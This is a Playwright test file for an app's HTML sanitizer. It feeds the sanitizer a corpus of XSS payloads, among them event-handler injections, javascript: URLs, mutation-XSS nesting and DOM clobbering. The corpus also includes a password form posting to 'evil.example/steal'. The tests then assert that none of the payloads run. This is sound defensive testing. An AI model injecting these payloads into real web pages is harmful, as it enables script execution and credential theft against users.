/**
 * The HTML cleaner in the real browser: hostile markup as a backend might send it runs nothing and
 * keeps no form control, style, id or name; links it keeps open outside the app.
 */
import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { opened } from './loginSupport';

/**
 * Globals the tests use in the page. The cleaner must already be on the window, while __hits and
 * __hit are installed by ready() and collect the calls made by markup that managed to run.
 */
type CleanWindow = Window & {
  __quenmoraClean: (into: HTMLElement, markup: string) => Promise<void>;
  __hits: string[];
  __hit: (n: string) => void;
};

/**
 * Used twice: as an entry of the corpus, where its id, name and class must go, and through indexOf
 * to find the holder whose text must survive. It contains no capital X, so the substitution leaves
 * it unchanged.
 */
const PLAIN = '<p>Texto <b id="x" name="y" class="z">legal</b></p>';

/** `X` stands for a call that records an execution. */
const corpus: string[] = [
  '<script>X</script>',
  '<img src=x onerror="X">',
  '<img src="data:," onerror=X>',
  '<svg onload=X>',
  '<svg><script>X</script></svg>',
  '<body onload=X>',
  '<iframe srcdoc="<script>parent.X</script>"></iframe>',
  '<iframe src="javascript:parent.X"></iframe>',
  '<a href="javascript:X">a</a>',
  '<a href="JaVaScRiPt:X">a</a>',
  '<a href="&#106;avascript:X">a</a>',
  '<a href=" javascript:X">a</a>',
  '<a href="data:text/html,<script>X</script>">a</a>',
  '<a href="vbscript:X">a</a>',
  '<a href="/relative/page">a</a>',
  '<math><mtext><table><mglyph><style><img src=x onerror=X>',
  '<math><maction actiontype="statusline" xlink:href="javascript:X">m</maction></math>',
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Enviar</button></form>',
  '<input autofocus onfocus=X>',
  '<select autofocus onfocus=X><option>a</option></select>',
  '<textarea autofocus onfocus=X></textarea>',
  '<button formaction="javascript:X">b</button>',
  '<fieldset><legend>L</legend><label>n <output name=o></output></label><datalist></datalist></fieldset>',
  '<keygen autofocus onfocus=X>',
  '<isindex action="javascript:X" type=image>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  '<p style="background:url(javascript:X)">p</p>',
  '<style>*{display:none}</style>',
  '<link rel=stylesheet href="https://evil.example/x.css">',
  '<object data="javascript:X"></object>',
  '<embed src="javascript:X">',
  '<video><source onerror=X></video>',
  '<audio src=x onerror=X></audio>',
  '<details open ontoggle=X>d</details>',
  '<marquee onstart=X>m</marquee>',
  '<img id="__hits" src="https://img.example/a.png">',
  '<form name="CMS"><input name="getUserToken"></form>',
  '<a id="defaultView" name="cookie">c</a>',
  '<meta http-equiv="refresh" content="0;url=javascript:X">',
  '<base href="javascript:X//">',
  '<noscript><p title="</noscript><img src=x onerror=X>">',
  '<svg><animate onbegin=X attributeName=x dur=1s></svg>',
  '<svg><a xlink:href="javascript:X"><text y=20>x</text></a></svg>',
  '<svg><foreignObject><img src=x onerror=X></foreignObject></svg>',
  '<img src="x" srcset="x 1x" onerror=X>',
  '<img src="javascript:X">',
  '<template><img src=x onerror=X></template>',
  '<xmp><img src=x onerror=X></xmp>',
  '<p onclick=X>tap</p>',
  '<a href="https://ok.example/" onclick=X>ok</a>',
  '<table background="javascript:X"><tr><td onmouseover=X>x</td></tr></table>',
  '<div data-outside-link onclick=X>d</div>',
  '<img src=x onerror=eval(X)>',
  '"><img src=x onerror=X>',
  '<scr<script>ipt>X</scr</script>ipt>',
  '<frameset onload=X>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='X'/></svg>#x\"/></svg>",
  '<img src=x onerror="X"//',
  '<!--<img src="--><img src=x onerror=X//">',
  '<a href="https://quenmora.es" target="_self" class="dialog__box">link</a>',
  '<img src="https://img.example/b.png" style="position:fixed;top:0" width=9999 class="onboard-button--accept">',
  PLAIN,
  '<div contenteditable onfocus=X autofocus>e</div>',
  '<a href="https://ok.example/" onfocus=X autofocus>f</a>',
];

/**
 * A selector list, usable directly in matches(). It covers elements that run code, load content,
 * restyle the page or take input.
 */
const FORBIDDEN =
  'script, style, link, meta, base, iframe, frame, frameset, object, embed, svg, math, template, video, ' +
  'audio, source, form, input, button, select, option, textarea, fieldset, legend, label, output, ' +
  'datalist, keygen, isindex, noscript, xmp, marquee, details';
/**
 * A subset of the list above, counted separately inside :is(), so a leftover control shows up as a
 * number of its own.
 */
const FORM_CONTROLS = 'form, input, button, select, option, textarea, fieldset, output, datalist, keygen';

async function ready(page: Page): Promise<void> {
  // The cleaner may appear on the window some time after the launch, and calling it earlier would
  // throw.
  await page.waitForFunction(() => typeof (window as unknown as CleanWindow).__quenmoraClean === 'function');
  await page.evaluate(() => {
    const w = window as unknown as CleanWindow;
    // The recorder must exist before the first payload is cleaned, otherwise a call from the
    // markup would fail with an error and leave no trace.
    w.__hits = [];
    w.__hit = (n) => w.__hits.push(n);
  });
}

test.describe('the HTML cleaner', () => {
  test(`${corpus.length} hostile payloads: nothing runs, no form control, style, id or name stays`, async ({
    page,
    launch,
  }) => {
    await launch();
    await ready(page);
    // The function runs in the browser and cannot see this module's constants, so they travel as
    // an argument. The const assertion keeps it a tuple, which lets each element keep its own type
    // when destructured.
    const report = await page.evaluate(
      async ([payloads, forbidden, controls, textAt]) => {
        const w = window as unknown as CleanWindow;
        const holders: HTMLElement[] = [];
        for (const [i, p] of payloads.entries()) {
          const holder = document.createElement('div');
          holder.className = 'corpus';
          // The holder is attached before the cleaning, so whatever the cleaner inserts lands in a
          // live document, where loads and handlers can fire. The later '.corpus *' selectors
          // match what is inside the holders, not the holders with their own class.
          document.body.append(holder);
          // Each capital X becomes a call carrying the payload's index. The first entry turns into
          // top.__hit('0'), and the framed one at index 6 into parent.top.__hit('6'), which still
          // reaches this window because top is the outermost one. Awaiting each payload keeps
          // holders in the same order as the corpus.
          await w.__quenmoraClean(holder, p.replaceAll('X', `top.__hit('${i}')`));
          holders.push(holder);
        }
        // Give handlers their chance: loads, errors, focus, taps.
        await new Promise((r) => setTimeout(r, 600));
        for (const el of document.querySelectorAll<HTMLElement>('.corpus *')) {
          // Kept links are left alone here, since a tap on one would open a page outside the app.
          // Another test covers that tap.
          if (el.matches('a[data-outside-link]')) continue;
          // Click, focus and mouseover match the handler types in the corpus that need a user,
          // such as onclick, onfocus and onmouseover.
          el.click();
          el.focus();
          el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
        }
        await new Promise((r) => setTimeout(r, 300));
        // Collected again after the second pause, so elements added by a late load or by one of
        // the events are inspected too.
        const all = [...document.querySelectorAll<HTMLElement>('.corpus *')];
        // The result has to cross from the browser to the test, so it holds strings, numbers and
        // booleans instead of elements. Attributes are read with getAttribute because the href and
        // src properties return resolved addresses, which would hide a relative one. The attribute
        // pattern catches names starting with "on" and the listed names in full; data-outside-link
        // matches neither.
        return {
          hits: w.__hits,
          forbidden: all.filter((e) => e.matches(forbidden)).map((e) => e.outerHTML),
          controls: document.querySelectorAll(`.corpus :is(${controls})`).length,
          badAttributes: all.flatMap((e) =>
            [...e.attributes]
              .filter((a) => /^on|^(style|id|name|class|srcset|srcdoc|background|formaction)$/i.test(a.name))
              .map((a) => `${e.tagName} ${a.name}`),
          ),
          links: [...document.querySelectorAll<HTMLAnchorElement>('.corpus a[href]')].map((a) => ({
            href: a.getAttribute('href'),
            marked: a.hasAttribute('data-outside-link'),
            target: a.getAttribute('target'),
          })),
          markedWithoutLink: document.querySelectorAll('.corpus [data-outside-link]:not(a[href])').length,
          images: [...document.querySelectorAll<HTMLImageElement>('.corpus img[src]')].map((i) =>
            i.getAttribute('src'),
          ),
          coverings: all.filter((e) => getComputedStyle(e).position === 'fixed').length,
          text: holders[textAt].textContent,
        };
      },
      [corpus, FORBIDDEN, FORM_CONTROLS, corpus.indexOf(PLAIN)] as const,
    );
    // A failure lists the indexes of the payloads that ran, which point straight to their corpus
    // entries.
    expect(report.hits).toEqual([]);
    expect(report.controls).toBe(0);
    expect(report.forbidden).toEqual([]);
    expect(report.badAttributes).toEqual([]);
    expect(report.coverings).toBe(0);
    // The marker may sit on a link with an address and nowhere else; the corpus has a div that
    // arrives with the marker already set.
    expect(report.markedWithoutLink).toBe(0);
    for (const link of report.links) {
      // The address must begin with one of these schemes, so script, data and relative addresses
      // all fail here.
      expect(link.href).toMatch(/^(https?|tel|mailto):/);
      expect(link).toMatchObject({ marked: true, target: '_blank' });
    }
    // Three links keep their address, in corpus order: the one with onclick, the one with
    // target="_self", and the one with onfocus. The second also shows that the marking replaces a
    // target already present, since the loop above demands _blank.
    expect(report.links.map((l) => l.href)).toEqual([
      'https://ok.example/',
      'https://quenmora.es',
      'https://ok.example/',
    ]);
    for (const src of report.images) expect(src).toMatch(/^https:/);
    // Cleaning removes the attributes but not the words: "Texto " and the bold "legal" join into
    // this text.
    expect(report.text).toBe('Texto legal');
  });

  test('keeps text formatting, lists, tables, images and links', async ({ page, launch }) => {
    await launch();
    await ready(page);
    const markup =
      '<h2>Título</h2><p>Uno <b>dos</b> <strong>tres</strong> <i>cuatro</i> <em>cinco</em> <u>seis</u>' +
      ' <small>s</small> <sub>2</sub><sup>3</sup><br></p><ul><li>a</li></ul><ol start="3"><li>b</li></ol>' +
      '<table><caption>c</caption><thead><tr><th scope="col">h</th></tr></thead><tbody><tr>' +
      '<td colspan="2">d</td></tr></tbody></table><blockquote>q</blockquote><hr>' +
      '<img src="https://img.example/a.png" alt="foto" title="t"><a href="mailto:citas@quenmora.es">m</a>' +
      '<a href="tel:+34910000000">t</a><a href="http://www.quenmora.es/x?a=1">w</a>';
    const kept = await page.evaluate(async (m) => {
      const holder = document.createElement('div');
      document.body.append(holder);
      await (window as unknown as CleanWindow).__quenmoraClean(holder, m);
      // Comment nodes are stripped from the result, as one between two tags would break the match
      // on adjacent parts such as the sub and sup pair.
      return holder.innerHTML.replace(/<!--[^>]*-->/g, '');
    }, markup);
    // The parts are searched one by one instead of comparing the whole markup, so a failure names
    // the piece that was lost. The attributes in them, such as start, scope, colspan, alt and
    // title, must survive as well.
    for (const part of [
      '<h2>Título</h2>',
      '<b>dos</b>',
      '<strong>tres</strong>',
      '<em>cinco</em>',
      '<u>seis</u>',
      '<sub>2</sub><sup>3</sup>',
      '<ul><li>a</li></ul>',
      '<ol start="3"><li>b</li></ol>',
      '<caption>c</caption>',
      '<th scope="col">h</th>',
      '<td colspan="2">d</td>',
      '<blockquote>q</blockquote>',
      '<img src="https://img.example/a.png" alt="foto" title="t">',
    ])
      expect(kept).toContain(part);
    // The open stretch after href leaves room for the attributes the cleaner adds. The three
    // patterns cover mailto, tel and http, the last with its query string intact.
    expect(kept).toMatch(/<a href="mailto:citas@quenmora.es"[^>]*data-outside-link[^>]*>m<\/a>/);
    expect(kept).toMatch(/<a href="tel:\+34910000000"[^>]*>t<\/a>/);
    expect(kept).toMatch(/<a href="http:\/\/www.quenmora.es\/x\?a=1"[^>]*>w<\/a>/);
  });

  test('a kept link opens outside the app, which stays where it was', async ({
    page,
    launch,
    bridge,
    phone,
  }) => {
    await launch();
    await ready(page);
    await page.evaluate(async () => {
      const holder = document.createElement('div');
      holder.id = 'holder';
      // Above the app, so that the tap lands on the link.
      holder.style.cssText = 'position:fixed;top:0;left:0;z-index:2147483647;background:#fff;padding:8px';
      document.body.append(holder);
      await (window as unknown as CleanWindow).__quenmoraClean(
        holder,
        '<p><a href="https://www.quenmora.es/aviso">aviso</a></p>',
      );
    });
    // Stored before the tap, to compare with the address once the link has opened elsewhere.
    const appAddress = page.url();
    const link = page.locator('#holder').getByRole('link', { name: 'aviso' });
    if (phone === 'desktop') {
      // The new tab belongs to the context, so the answer is registered there, and it must be in
      // place before the tap.
      await page.context().route('https://www.quenmora.es/**', (r) => r.fulfill({ body: 'aviso' }));
      // Opened without an opener, so it is the context's new page rather than this page's popup.
      const tab = page.context().waitForEvent('page');
      await link.click();
      const outside = await tab;
      await outside.waitForURL('https://www.quenmora.es/aviso');
    } else {
      await link.click();
      // On a phone the address goes through the InAppBrowser bridge and no tab appears. The
      // recorded calls are polled because they may arrive after the tap returns.
      await expect
        .poll(async () => opened(await bridge.calls('InAppBrowser')))
        .toEqual(['https://www.quenmora.es/aviso']);
    }
    // Checked on both paths: the link must not have navigated the app's own page.
    expect(page.url()).toBe(appAddress);
  });
});
